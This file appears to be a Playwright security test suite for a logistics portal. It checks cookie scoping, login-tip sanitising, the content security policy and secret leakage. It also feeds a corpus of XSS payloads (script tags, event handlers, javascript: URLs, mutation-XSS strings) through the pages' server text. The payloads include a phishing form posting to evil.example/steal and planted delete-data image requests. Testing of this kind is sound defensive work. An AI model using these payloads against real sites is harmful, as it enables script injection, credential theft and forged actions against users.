import { expect, test, type BrowserContext, type Page } from '@playwright/test';
import { requestLog, visiblePage } from './support';
import { dismissDialog, openSignedIn, signIn } from './trustKit';

// Trust under attack: the session cookie nobody else reads, the login tips that cannot deceive,
// the content policy, and a corpus of script payloads through every server text of the pages.

const shots = process.env.E2E_SHOTS_DIR;
// The first segments of the portal's back-end address table (one of its paths doubles its slash).
const PREFIXES = ['/kelmo', '/logistics', '//logistics', '/jbtrack', '/vehicle_custom_search', '/ecommerceceb', '/financeMarket'];
// Where the session cookie lives: those, the supermarket's one level deeper, off the partner pages.
const COOKIE_PATHS = PREFIXES.map((p) => (p === '/financeMarket' ? '/financeMarket/info' : p));

test.beforeEach(async ({ request }) => {
  await request.post('/__sandbox/reset', { data: {} });
});

// ---------------------------------------------------------------- the session cookie

test.describe('the session cookie', () => {
  test('lives only under the back-end prefixes, never reaches files or pictures, and ends with the sign-out', async ({ page, context }) => {
    const carried: string[] = [];
    page.on('request', async (req) => {
      const path = new URL(req.url()).pathname;
      if (PREFIXES.some((p) => path.startsWith(`${p}/`))) return;
      const headers = await req.allHeaders().catch(() => ({}) as Record<string, string>);
      if (headers.cookie) carried.push(path);
    });
    const me = await signIn(page);

    const cookies = await context.cookies();
    expect(cookies.length).toBeGreaterThan(0);
    for (const c of cookies) {
      expect(COOKIE_PATHS).toContain(c.path);
      expect(c.sameSite).toBe('Strict');
      expect(c.httpOnly).toBe(false);
    }
    expect([...new Set(cookies.map((c) => c.path))].sort()).toEqual([...COOKIE_PATHS].sort());
    expect(await page.evaluate(() => document.cookie)).toBe('');

    // Pages, scripts, styles and pictures of the app went without it.
    await page.reload();
    await expect(visiblePage(page, 'pages/kelmo/me')).toBeVisible();
    await page.getByTestId('app-tabbar-item').nth(0).tap();
    await expect(visiblePage(page, 'pages/kelmo/home').getByTestId('banner-img').first()).toBeVisible();
    expect(carried).toEqual([]);

    await page.getByTestId('app-tabbar-item').nth(2).tap();
    await me.getByTestId('me-logout').tap();
    await page.getByRole('button', { name: '确定' }).tap();
    await expect(me.getByTestId('me-name')).toHaveText('立即登录');
    expect(await context.cookies()).toEqual([]);
  });

  test('goes with a call whose address doubles its first slash', async ({ page }) => {
    const s = await openSignedIn(page, `pages/pxyw/trace?data=${encodeURIComponent(JSON.stringify({ id: 'FW00009', type: 'forwarder' }))}`);
    await expect(visiblePage(page, 'pages/pxyw/trace').getByTestId('trace-step').first()).toBeVisible();
    const log = await requestLog(page);
    const trace = log.find((r) => r.path === '//logistics/cedo/forwarder/traceData//FW00009');
    expect(trace?.headers.cookie).toBe(s.token);
  });

  test('a launch that hands over no session clears what an earlier run left in the jar', async ({ page, context }) => {
    await openSignedIn(page, 'pages/pxyw/pxywHome');
    await expect(visiblePage(page, 'pages/pxyw/pxywHome').getByTestId('pxyw-card').first()).toBeVisible();
    expect((await context.cookies()).length).toBeGreaterThan(0);
    // A new start by the host with launch arguments that hand over nothing.
    await page.goto('about:blank');
    await page.goto(`/#/pages/kelmo/home&launchArgs=${encodeURIComponent('{}')}`);
    await expect(visiblePage(page, 'pages/kelmo/home')).toBeVisible();
    await expect.poll(async () => (await context.cookies()).length).toBe(0);
  });
});

// ---------------------------------------------------------------- login tips

test('the login tips keep text and outside links only, and a link opens apart from the app', async ({ page, context }) => {
  const deceptive = [
    '<p>请<strong>注意</strong></p>',
    '<form action="https://evil.example/steal"><input type="password" name="pw"><button>重新登录</button></form>',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff;z-index:9999">系统升级</div>',
    '<a href="tel:10086">电话</a><a href="mailto:a@evil.example">邮件</a><a href="ftp://evil.example/x">文件</a><a href="//evil.example/x">同协议</a>',
    '<img src="http://127.0.0.1:9/pixel.png">',
    '<a href="https://help.example.cn/tips" data-testid="x">帮助</a>',
  ].join('');
  await page.request.post('/__sandbox/faults', {
    data: [{ path: '/kelmo/update/config.json', body: { loginTip: { standard: deceptive, jb: deceptive } } }],
  });
  await page.goto('/#/pages/login/Login');
  const tip = visiblePage(page, 'pages/login/Login').getByTestId('tip-jb');
  await expect(tip.locator('strong')).toHaveText('注意');
  await expect(tip.locator('form, input, button, img, [style], [class], [id]')).toHaveCount(0);
  const links = tip.locator('a[href]');
  await expect(links).toHaveCount(1);
  await expect(links).toHaveAttribute('href', 'https://help.example.cn/tips');
  await expect(links).toHaveAttribute('target', '_blank');
  await expect(links).toHaveAttribute('rel', 'noopener noreferrer');

  // Tapped, it opens a new browsing context with no way back to the app; the app stays.
  await context.route('https://help.example.cn/**', (route) => route.fulfill({ body: '<title>help</title>', contentType: 'text/html' }));
  const before = page.url();
  const [popup] = await Promise.all([context.waitForEvent('page'), links.tap()]);
  await popup.waitForLoadState();
  expect(await popup.evaluate(() => window.opener)).toBeNull();
  expect(await popup.evaluate(() => document.referrer)).toBe('');
  expect(page.url()).toBe(before);
  await expect(visiblePage(page, 'pages/login/Login')).toBeVisible();
});

// ---------------------------------------------------------------- content policy

test.describe('the content policy', () => {
  for (const path of ['/', '/tamsel/']) {
    test(`${path} is served with it and carries it in the page`, async ({ page }) => {
      const res = await page.goto(path);
      const header = res?.headers()['content-security-policy'] ?? '';
      const meta = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
      for (const directive of ["script-src 'self' 'wasm-unsafe-eval'", "worker-src 'self'", "object-src 'none'", "base-uri 'none'", "form-action 'none'", 'frame-src', 'img-src']) {
        expect(header).toContain(directive);
        expect(meta).toContain(directive);
      }
      expect(header).toContain("frame-ancestors 'self'");
      expect(res?.headers()['x-content-type-options']).toBe('nosniff');
      expect(res?.headers()['x-frame-options']).toBe('SAMEORIGIN');
    });
  }

  test('stops script that got into the page anyway', async ({ page }) => {
    await page.goto('/');
    await expect(visiblePage(page, 'pages/kelmo/home')).toBeVisible();
    const outcome = await page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.violatedDirective));
      const w = window as unknown as { __ran?: number };
      const box = document.createElement('div');
      box.innerHTML = '<img src="data:," onerror="window.__ran = 1"><script>window.__ran = 2</script>';
      document.body.append(box);
      const s = document.createElement('script');
      s.textContent = 'window.__ran = 3';
      document.body.append(s);
      await new Promise((r) => setTimeout(r, 200));
      return { ran: w.__ran ?? 0, violations };
    });
    expect(outcome.ran).toBe(0);
    expect(outcome.violations.length).toBeGreaterThan(0);
  });
});

// ---------------------------------------------------------------- script payloads

/** Each payload marks a run by calling alert or setting window.__xss; none should ever run. */
const PAYLOADS = [
  '<script>alert(1)</script>',
  '<script>window.__xss=1</script>',
  '<img src=x onerror=alert(2)>',
  '<img src="x" onerror="window.__xss=2">',
  '<svg onload=alert(3)>',
  '<svg><script>alert(4)</script></svg>',
  '<svg><animate onbegin=alert(5) attributeName=x dur=1s>',
  '<body onload=alert(6)>',
  '<iframe src="javascript:alert(7)"></iframe>',
  '<iframe srcdoc="<script>parent.alert(8)</script>"></iframe>',
  '<a href="javascript:alert(9)">x</a>',
  '<a href="JaVaScRiPt:alert(10)">x</a>',
  '<a href="jav&#x09;ascript:alert(11)">x</a>',
  '<a href="data:text/html,<script>alert(12)</script>">x</a>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(13)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(14)>">',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(15) src>">',
  '<details open ontoggle=alert(16)>',
  '<video><source onerror=alert(17)></video>',
  '<audio src=x onerror=alert(18)>',
  '<input autofocus onfocus=alert(19)>',
  '<select autofocus onfocus=alert(20)></select>',
  '<textarea autofocus onfocus=alert(21)></textarea>',
  '<marquee onstart=alert(22)>x</marquee>',
  '<object data="javascript:alert(23)"></object>',
  '<embed src="javascript:alert(24)">',
  '<base href="javascript:alert(25)//">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(26)">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<link rel=import href="data:text/html,<script>alert(28)</script>">',
  '"><script>alert(29)</script>',
  "'><img src=x onerror=alert(30)>",
  '</textarea><script>alert(31)</script>',
  '</title><script>alert(32)</script>',
  '{{constructor.constructor("alert(33)")()}}',
  '${alert(34)}',
  '&lt;script&gt;alert(35)&lt;/script&gt;',
  '&#60;img src=x onerror=alert(36)&#62;',
  '<img src=x onerror=&#97;&#108;&#101;&#114;&#116;(37)>',
  '<div style="background:url(javascript:alert(38))">x</div>',
  '<style>@import "javascript:alert(39)";</style>',
  '<x onclick=alert(40) style="position:fixed;inset:0">x</x>',
  'javascript:alert(41)',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCg0Mik8L3NjcmlwdD4=',
  '<img src="https://evil.example/x.png" onerror="window.__xss=43">',
  '<form action="javascript:alert(44)"><button>go</button></form>',
];
// Addresses of back-end services that a picture or a tap would call with the session, the app's
// own dialog and overlay classes, and positioned boxes over the page.
const BACKEND_SHAPES = [
  '<img src="/logistics/enteRelationship/forwarder/deleteData?strs=P0001">',
  '<img src="/static/../logistics/enteRelationship/forwarder/deleteData?strs=P0002">',
  '<img src="/\\127.0.0.1:9/enteRelationship/forwarder/deleteData">',
  '<a href="/kelmo/user/logout">退出</a>',
  '<div class="van-popup van-popup--center van-dialog">登录已失效</div>',
  '<div class="van-overlay"></div>',
  '<div style="position:absolute;top:0;left:0;width:100%;height:100%">系统升级</div>',
];
PAYLOADS.push(...BACKEND_SHAPES);
const JOINED = PAYLOADS.join(' ');

// Fields the apps route on or that carry the session: kept, so the pages still open.
const KEEP = /^(code|isOk|success|failCode|token|total|pages|pageNum|pageSize|pageNo)$|^id$|Id$|ID$|^pk|PkId$|[Ss]tatus$|^type$|Type$|^state$/;

type JsonValue = null | boolean | number | string | JsonValue[] | { [k: string]: JsonValue };
const isObject = (v: unknown): v is Record<string, JsonValue> => typeof v === 'object' && v !== null && !Array.isArray(v);

/**
 * Every server text of a reply replaced by payloads: each list of records grows to one record per
 * payload (its texts that payload), every other text holds the whole corpus.
 */
function poison(value: JsonValue, text = JOINED): JsonValue {
  if (Array.isArray(value)) {
    if (value.length > 0 && value.every(isObject)) return PAYLOADS.map((p, i) => poison(value[i % value.length], p));
    return value.map((v) => poison(v, text));
  }
  if (isObject(value)) {
    const out: Record<string, JsonValue> = {};
    for (const [k, v] of Object.entries(value)) out[k] = KEEP.test(k) ? v : poison(v, text);
    return out;
  }
  return typeof value === 'string' ? text : value;
}

const SERVICE = new RegExp(`//[^/]+/+(${[...new Set(PREFIXES.map((p) => p.replace(/^\/+/, '')))].join('|')})/`);

/** Answers every JSON service reply with its texts poisoned; `failing` makes each fail with the corpus as its reason. */
async function poisonServices(page: Page, failing = false): Promise<void> {
  await page.route(SERVICE, async (route) => {
    const res = await route.fetch();
    const type = res.headers()['content-type'] ?? '';
    if (!type.includes('json')) return route.fulfill({ response: res });
    const body = (await res.json()) as JsonValue;
    const url = new URL(route.request().url()).pathname;
    // Sign-in and the session stay real, so the signed-in pages open.
    if (failing && !/\/kelmo\/user\/|hasRole|roleInfo/.test(url)) {
      return route.fulfill({ json: { code: 500, msg: JOINED, success: false, failReason: JOINED, isOk: 0 } });
    }
    return route.fulfill({ response: res, json: poison(body) });
  });
}

interface Watch {
  runs: () => Promise<number>;
  navigations: string[];
  /** Requests the page made by itself (pictures, frames) to a planted service address. */
  planted: string[];
}

function watch(page: Page, context: BrowserContext): Watch {
  let dialogs = 0;
  const navigations: string[] = [];
  page.on('dialog', (d) => {
    dialogs += 1;
    void d.dismiss();
  });
  const app = new URL(test.info().project.use.baseURL ?? 'http://127.0.0.1/');
  page.on('framenavigated', (frame) => {
    if (frame !== page.mainFrame() || frame.url() === 'about:blank') return;
    const url = new URL(frame.url());
    // The app moves between its pages within "/" by the fragment; anything else left it.
    if (url.origin !== app.origin || url.pathname !== '/') navigations.push(frame.url());
  });
  context.on('page', (p) => navigations.push(`new window: ${p.url()}`));
  const planted: string[] = [];
  page.on('request', (req) => {
    const path = new URL(req.url()).pathname;
    if (req.resourceType() !== 'fetch' && /^\/+(?:logistics\/enteRelationship\/forwarder\/deleteData|kelmo\/user\/logout)/.test(path)) planted.push(req.url());
  });
  return {
    navigations,
    planted,
    runs: async () => dialogs + ((await page.evaluate(() => (window as unknown as { __xss?: number }).__xss ?? 0)) ? 1 : 0),
  };
}

/** Lets the page draw what it got. */
async function drawn(page: Page): Promise<void> {
  await page.waitForLoadState('networkidle');
  await page.waitForTimeout(300);
}

const encoded = (v: unknown) => encodeURIComponent(typeof v === 'string' ? v : JSON.stringify(v));

/** Every page of the portal that shows server text or HTML, opened as a user would. */
const SURFACES: Array<[string, (page: Page, failing: boolean) => Promise<void>]> = [
  ['login tips', async (page) => {
    await page.goto('/#/pages/login/Login');
    await expect(visiblePage(page, 'pages/login/Login').getByTestId('tip-jb')).toBeVisible();
  }],
  ['home banners, notices and news', async (page, failing) => {
    await page.goto('/');
    await expect(visiblePage(page, 'pages/kelmo/home').getByTestId(failing ? 'section-tile' : 'news-row').first()).toBeVisible();
  }],
  ['news tab', async (page) => {
    await page.goto('/');
    await page.getByTestId('app-tabbar-item').nth(1).tap();
    await expect(visiblePage(page, 'pages/kelmo/information')).toBeVisible();
  }],
  ['me tab with the signed-in user', async (page) => {
    await signIn(page);
  }],
  ['messages and their switches', async (page, failing) => {
    await openSignedIn(page, 'pages/kelmo/historyMessage');
    const messages = visiblePage(page, 'pages/kelmo/historyMessage');
    await expect(messages).toBeVisible();
    await drawn(page);
    await dismissDialog(page);
    await messages.getByTestId('nav-right').tap();
    if (!failing) await expect(visiblePage(page, 'pages/kelmo/switchList')).toBeVisible();
  }],
  ['consolidation lists', async (page, failing) => {
    await openSignedIn(page, 'pages/pxyw/pxywHome');
    const home = visiblePage(page, 'pages/pxyw/pxywHome');
    if (!failing) await expect(home.getByTestId('pxyw-card').first()).toBeVisible();
    await drawn(page);
    await dismissDialog(page);
    await home.getByTestId('tabbar-item').nth(1).tap();
    await expect(home.getByTestId('nav-title')).toHaveText('换单管理');
  }],
  ['delivery order detail', async (page) => {
    await openSignedIn(page, 'pages/pxyw/DeliveryOrderDetail?id=CEDO00009&from=px');
    await expect(visiblePage(page, 'pages/pxyw/DeliveryOrderDetail')).toBeVisible();
  }],
  ['status history, its title from the address', async (page) => {
    await openSignedIn(page, `pages/pxyw/trace?data=${encoded({ id: 'FW00009', type: 'forwarder' })}&title=${encoded(JOINED)}`);
    await expect(visiblePage(page, 'pages/pxyw/trace')).toBeVisible();
  }],
  ['card code, its order from the address', async (page) => {
    const order = Object.fromEntries(['billNo', 'consolidatedBillNo', 'vesselEName', 'voyageNo', 'iCCardId', 'enteCName', 'enteTrustCode', 'qrCode'].map((k) => [k, JOINED]));
    await openSignedIn(page, `pages/pxyw/QrcodePage?dataInfo=${encoded(order)}`);
    await expect(visiblePage(page, 'pages/pxyw/QrcodePage')).toBeVisible();
  }],
  ['pick-up code, its code from the address', async (page) => {
    await openSignedIn(page, `pages/pxyw/SuitcaseCodePage?id=CEDO00011&qrCode=${encoded(JOINED)}`);
    await expect(visiblePage(page, 'pages/pxyw/SuitcaseCodePage')).toBeVisible();
  }],
  ['change-bill query', async (page) => {
    await openSignedIn(page, 'pages/pxyw/ChangeBillQuery');
    const query = visiblePage(page, 'pages/pxyw/ChangeBillQuery');
    await query.getByTestId('cbq-input').fill('NBLCL240001');
    await query.getByTestId('cbq-search').tap();
  }],
  ['product description, from the address', async (page) => {
    // The new shapes first as well: some payloads swallow what follows them.
    const content = `${BACKEND_SHAPES.join(' ')} ${JOINED}`;
    await openSignedIn(page, `pages/supermarket/webviewPro?title=${encoded('产品')}&content=${encoded(content)}&applyLink=${encoded(JOINED)}`);
    await expect(visiblePage(page, 'pages/supermarket/webviewPro').getByTestId('product-content')).toBeVisible();
  }],
  ['public change-bill information query', async (page) => {
    await page.goto('/#/pages/hdxx/ChangeBillQuery');
    const query = visiblePage(page, 'pages/hdxx/ChangeBillQuery');
    await query.getByTestId('hdxx-input').fill('COSU6204108850');
    await query.getByTestId('hdxx-search').tap();
  }],
];

test.describe('a corpus of script payloads through every server text', () => {
  test('the watch sees a payload that does run', async ({ page, context }) => {
    const seen = watch(page, context);
    await page.goto('/');
    await page.evaluate((html) => {
      const box = document.createElement('div');
      box.innerHTML = html;
      document.body.append(box);
    }, PAYLOADS[2] + PAYLOADS[3]);
    await expect.poll(seen.runs).toBe(2);
  });

  // The pages' own handling is what is measured here, so the content policy is set aside.
  test.use({ bypassCSP: true });
  test.setTimeout(60_000);

  for (const failing of [false, true]) {
    for (const [name, open] of SURFACES) {
      if (failing && name.startsWith('login tips')) continue;
      test(`${failing ? 'as failure reasons: ' : ''}${name}: nothing runs, nothing navigates`, async ({ page, context }) => {
        const seen = watch(page, context);
        await poisonServices(page, failing);
        await open(page, failing);
        await drawn(page);
        if (shots) await page.screenshot({ path: `${shots}/xss-${failing ? 'failing-' : ''}${name.replace(/\W+/g, '-')}.png` });
        expect(await seen.runs()).toBe(0);
        expect(seen.navigations).toEqual([]);
        expect(seen.planted).toEqual([]);
      });
    }
  }
});

// ---------------------------------------------------------------- secrets

test('no token, cookie, password, digest or SMS code reaches the console, plain storage, document.cookie or the address', async ({ page, context }) => {
  test.setTimeout(60_000);
  const seen: string[] = [];
  page.on('console', (m) => seen.push(`console: ${m.text()}`));
  page.on('pageerror', (e) => seen.push(`error: ${e.message}`));
  page.on('framenavigated', (f) => {
    // The host's own launch address carries the hand-over; the app takes it out at start, which
    // each snapshot's address shows.
    if (f === page.mainFrame() && !f.url().includes('launchArgs=')) seen.push(`address: ${f.url()}`);
  });
  const snapshot = async () => {
    seen.push(`address: ${page.url()}`);
    seen.push(
      `storage: ${await page.evaluate(() =>
        JSON.stringify({ local: { ...localStorage }, session: { ...sessionStorage }, cookie: document.cookie }),
      )}`,
    );
  };

  // An own Velmar login, its messages, a relogin after the session ended, the sign-out.
  const me = await signIn(page);
  await snapshot();
  await me.getByTestId('me-row').filter({ hasText: '消息' }).tap();
  await expect(visiblePage(page, 'pages/kelmo/historyMessage').getByTestId('message').first()).toBeVisible();
  await snapshot();
  await page.request.post('/__sandbox/expire', { data: {} });
  await page.reload();
  await expect(visiblePage(page, 'pages/kelmo/historyMessage').getByTestId('message').first()).toBeVisible();
  await snapshot();
  await page.goBack();
  await page.getByTestId('app-tabbar-item').nth(2).tap();
  await me.getByTestId('me-logout').tap();
  await page.getByRole('button', { name: '确定' }).tap();
  await expect(me.getByTestId('me-name')).toHaveText('立即登录');
  await snapshot();

  // A standard login with the picture code and the SMS code.
  await page.goto('about:blank');
  await page.goto('/#/pages/login/Login');
  const login = visiblePage(page, 'pages/login/Login');
  await login.getByTestId('tab-standard').tap();
  await login.getByTestId('input-username').fill('standard-demo');
  await login.getByTestId('input-mobile').fill('13800138000');
  await login.getByTestId('sms-button').tap();
  const popup = login.getByTestId('kaptcha-alert');
  await expect(popup.getByTestId('kaptcha-picture')).toHaveJSProperty('complete', true);
  await popup.getByTestId('kaptcha-input').fill('8888');
  await popup.getByTestId('kaptcha-ok').tap();
  await expect(page.locator('.van-dialog:visible')).toContainText('短信验证码发送成功');
  await dismissDialog(page);
  await login.getByTestId('input-sms').fill('246810');
  await login.getByTestId('login-standard').tap();
  await expect(login).toHaveCount(0);
  await snapshot();

  // A host hand-over of a session into the consolidation page.
  const handed = await openSignedIn(page, 'pages/pxyw/pxywHome');
  await expect(visiblePage(page, 'pages/pxyw/pxywHome').getByTestId('pxyw-card').first()).toBeVisible();
  await snapshot();

  const log = await requestLog(page);
  const secrets = new Set<string>(['Demo#2027', '246810', handed.token, handed.cookie, handed.cookie.split('=')[1]]);
  for (const r of log) {
    if (r.headers['kelmo-token']) secrets.add(r.headers['kelmo-token']);
    if (r.path === '/kelmo/user/a') secrets.add(r.query.b);
  }
  for (const c of await context.cookies()) secrets.add(c.value);
  secrets.delete('');
  expect(secrets.size).toBeGreaterThan(5);
  const leaks = [...secrets].flatMap((secret) => seen.filter((line) => line.includes(secret)).map((line) => `${secret} in ${line.slice(0, 120)}`));
  expect(leaks).toEqual([]);
});
